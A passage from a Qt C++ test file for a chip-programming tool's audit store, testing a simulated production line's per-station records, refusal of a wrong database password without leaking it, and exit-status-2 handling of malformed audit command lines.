    for (const QByteArray &cell : guarded)
        QVERIFY2(line.contains(cell), (cell + " not in " + line).constData());
    QVERIFY2(line.contains(",/dev/ttyUSB1,A10K2,9600,xon,2.4,"), line.constData());
}

// qv12-chip line keeps its chips' records in the store: every chip there, and a store
// it can't use refused before any chip is touched, the password never shown.
void TestStore::productionLine()
{
    const QString store = freshStore();
    const QStringList line{u"--simulate-line"_s, u"2"_s, u"line"_s, u"--db"_s, QStringLiteral(QV12_TEST_DATA "/builtin.cdb"),
                           u"--entry"_s, u"KT 620-ST"_s, u"--auto-identity"_s, u"--count"_s, u"2"_s, u"--audit"_s};
    const ToolResult ran = runChipTool(line + QStringList{store}, 120000);
    QVERIFY2(ran.status == 0, ran.err.constData());
    QVERIFY(!ran.out.contains("secret") && !ran.err.contains("secret"));
    const ToolResult summary = audit(u"summary|--json|--by|station"_s, store);
    const QJsonArray stations = jsonLines(summary.out).value(0).value(u"rows"_s).toArray();
    QCOMPARE(stations.size(), 2);
    for (const QJsonValue &station : stations) {
        QCOMPARE(station[u"chips"_s].toInt(), 2);
        QCOMPARE(station[u"passed"_s].toInt(), 2);
    }
    const StoreTarget t = target(store);
    QCOMPARE(number(t, u"SELECT count(*) FROM chip_run r WHERE settings_total > 0 AND "
                       "(SELECT count(*) FROM chip_setting s WHERE s.run_id = r.run_id) = settings_total"_s), 4);

    if (!OnPostgresql)
        return;
    const QString wrong = m_server.uri(QString::fromLatin1(PostgresServer::Owner), u"wrong-secret"_s, t.database);
    const ToolResult refused = runChipTool(line + QStringList{wrong}, 120000);
    QCOMPARE(refused.status, 5);
    QCOMPARE(refused.err.count('\n'), 1);
    QVERIFY2(refused.err.contains("refused the password of \"owner\""), refused.err.constData());
    QVERIFY(!refused.out.contains("secret") && !refused.err.contains("secret"));
    QVERIFY2(!refused.out.contains("Chip 1"), refused.out.constData());
    QCOMPARE(number(t, u"SELECT count(*) FROM chip_run"_s), 4);
}

void TestStore::usageErrors_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QString>("says");
    QTest::newRow("no action") << QStringList{u"audit"_s} << u"audit needs what to do"_s;
    QTest::newRow("unknown action") << QStringList{u"audit"_s, u"purge"_s} << u"not \"purge\""_s;
    QTest::newRow("export without format") << QStringList{u"audit"_s, u"export"_s} << u"--format csv"_s;
    QTest::newRow("bad group") << QStringList{u"audit"_s, u"summary"_s, u"--by"_s, u"week"_s} << u"not \"week\""_s;
    QTest::newRow("find without what") << QStringList{u"audit"_s, u"find"_s} << u"one of --identity TEXT"_s;
    QTest::newRow("find two ways") << QStringList{u"audit"_s, u"find"_s, u"--run"_s, u"x"_s, u"--device"_s, u"y"_s}
                                   << u"one of --identity TEXT"_s;
    QTest::newRow("option of another action") << QStringList{u"audit"_s, u"init"_s, u"--since"_s, u"2026-01-01"_s}
                                              << u"--since does not apply to audit init"_s;
    QTest::newRow("line option") << QStringList{u"audit"_s, u"summary"_s, u"--count"_s, u"3"_s}
                                 << u"--count does not apply to audit"_s;
    QTest::newRow("port option") << QStringList{u"audit"_s, u"flush"_s, u"--simulate"_s}
                                 << u"--simulate does not apply to audit"_s;
    QTest::newRow("bad date") << QStringList{u"audit"_s, u"summary"_s, u"--since"_s, u"yesterday"_s, u"--audit"_s, u"STORE"_s}
                              << u"--since: \"yesterday\" is not a date"_s;
}

// A command line that doesn't say what to do: status 2 and why, before any store opens.
void TestStore::usageErrors()
{
    QFETCH(QStringList, arguments);
    QFETCH(QString, says);
    const QString store = m_folder.filePath(u"usage.sqlite"_s);
    arguments.replaceInStrings(u"STORE"_s, store);
    const ToolResult result = runChipTool(arguments);
    QCOMPARE(result.status, 2);
    QVERIFY2(result.err.contains(says.toUtf8()), result.err.constData());
    QVERIFY(!QFile::exists(store));
}

QTEST_GUILESS_MAIN(TestStore)
#include "tst_store.moc"
